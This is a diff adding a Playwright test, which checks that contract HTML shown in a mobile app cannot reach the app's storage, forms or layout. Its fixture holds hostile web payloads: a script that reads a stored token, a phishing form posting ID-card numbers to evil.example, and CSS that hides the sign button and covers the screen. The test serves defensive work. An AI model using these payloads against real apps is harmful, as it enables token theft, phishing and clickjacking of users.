@@ -305,6 +305,64 @@ test.describe('contracts', () => {
     ])
   })
 
+  test('the contract text stays in its box: its link, form, style and cover reach nothing of the app', async ({ page, context, request, standin }) => {
+    const storage = await worker(standin)
+    // an uploaded page that reads the app's storage when it runs at the app's origin
+    const probe = '<!doctype html><p id="out"></p><script>var t; try { t = "read " + localStorage.getItem("pv:token") } catch (e) { t = "blocked" } document.getElementById("out").textContent = t</script>'
+    const up = await request.post('/recapi/app/comm/aliyun/upload', {
+      headers: { token: String(storage.token) },
+      multipart: { file: { name: 'terms.html', mimeType: 'text/html', buffer: Buffer.from(probe) } },
+    })
+    const uploaded = new URL(JSON.parse(await up.text()).data as string)
+    const content =
+      '<h2 style="text-align:center">劳动合同</h2><p><b>甲方</b>：深圳禾田餐饮管理有限公司</p>' +
+      '<table border="1"><tr><td>月工资</td><td>5000元</td></tr></table><img src="/files/common/share/logo.png" alt="印章">' +
+      `<p>详见<a href="${uploaded.pathname}">补充条款</a></p>` +
+      '<form action="https://evil.example/collect" method="post"><p>请输入身份证号</p><input name="idcard"><button type="submit">确认</button></form>' +
+      '<style>.btn.sign, button { display: none !important }</style>' +
+      '<div class="cover" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff;margin-top:-500px">请先联系客服</div>'
+    await standin.override({ method: 'GET', path: 'app/menu/contract/706', body: { code: 200, msg: '操作成功', data: { id: 706, content, isSign: 0 } } })
+    const tabs: string[] = []
+    context.on('page', (p) => tabs.push(p.url()))
+    await openApp(page, '/entry/contract/detail?id=706&sign=0&name=x', { os: 'android', storage })
+    const text = topPage(page).locator('.contract-text')
+    await expect(text).toContainText('请先联系客服')
+
+    // the formatting stays
+    await expect(text.locator('h2')).toHaveCSS('text-align', 'center')
+    await expect(text.locator('b')).toHaveText('甲方')
+    await expect(text.locator('td').nth(1)).toHaveText('5000元')
+    await expect(text.locator('img')).toHaveJSProperty('complete', true)
+    expect(await text.locator('img').evaluate((i: HTMLImageElement) => i.naturalWidth)).toBeGreaterThan(0)
+    // no control of a foreign form to type into
+    await expect(topPage(page).locator('form, input, textarea, select')).toHaveCount(0)
+    await expect(text).toContainText('请输入身份证号')
+    // the page's own buttons and title bar show and take taps; the cover stays inside the text's box
+    await expect(topPage(page).getByRole('button', { name: '签署' })).toBeVisible()
+    await topPage(page).getByRole('button', { name: '签署' }).click({ trial: true })
+    const barShows = await topPage(page).locator('header.title-bar').evaluate((bar) => {
+      const r = bar.getBoundingClientRect()
+      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
+      return !!hit && bar.contains(hit)
+    })
+    expect(barShows).toBe(true)
+    const box = (await text.boundingBox())!
+    const cover = (await text.getByText('请先联系客服').boundingBox())!
+    expect(cover.y).toBeGreaterThanOrEqual(box.y)
+    expect(cover.y + cover.height).toBeLessThanOrEqual(box.y + box.height + 1)
+    await expect(text.getByText('请先联系客服')).not.toHaveCSS('position', 'fixed')
+
+    // the link opens in the isolated web view; the app stays the top page
+    await text.getByRole('link', { name: '补充条款' }).click()
+    await expect(topPage(page)).toHaveAttribute('data-route', 'other/webview')
+    await expect.poll(() => page.url()).toContain('#/other/webview?url=' + encodeURIComponent(uploaded.href))
+    const view = topPage(page).locator('iframe')
+    await expect(view).toHaveAttribute('src', uploaded.href)
+    expect(await view.getAttribute('sandbox')).not.toContain('allow-same-origin')
+    await expect(topPage(page).frameLocator('iframe').locator('#out')).toHaveText('blocked')
+    expect(tabs).toEqual([])
+  })
+
   test('a refused signature says "合同签署失败" even when the server has its own message', async ({ page, standin }) => {
     await standin.control('entry.job', { workId: WORK, contracts: [{ id: 705, name: '劳动合同', type: 2, sign: 0 }] })
     await standin.override({ method: 'PUT', path: 'app/menu/signNormalContract', body: { code: 500, msg: '签署服务繁忙' } })
